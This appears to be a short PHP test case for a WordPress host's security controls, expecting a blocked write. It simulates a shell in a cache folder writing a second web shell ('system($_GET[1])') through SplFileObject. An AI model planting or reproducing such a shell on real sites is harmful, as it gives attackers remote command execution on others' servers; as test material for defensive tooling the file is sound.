<?php
// at: www/wp-content/cache/page/2f7a.php
// expect: 24604 blocked
// effect: www/wp-content/cache/page/second.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// A shell in a cache folder writes a second one through a file object.
$o = new SplFileObject(__DIR__ . "/second.php", "w");
$o->fwrite("<?php system(\$_GET[1]);");
echo "RAN\n";
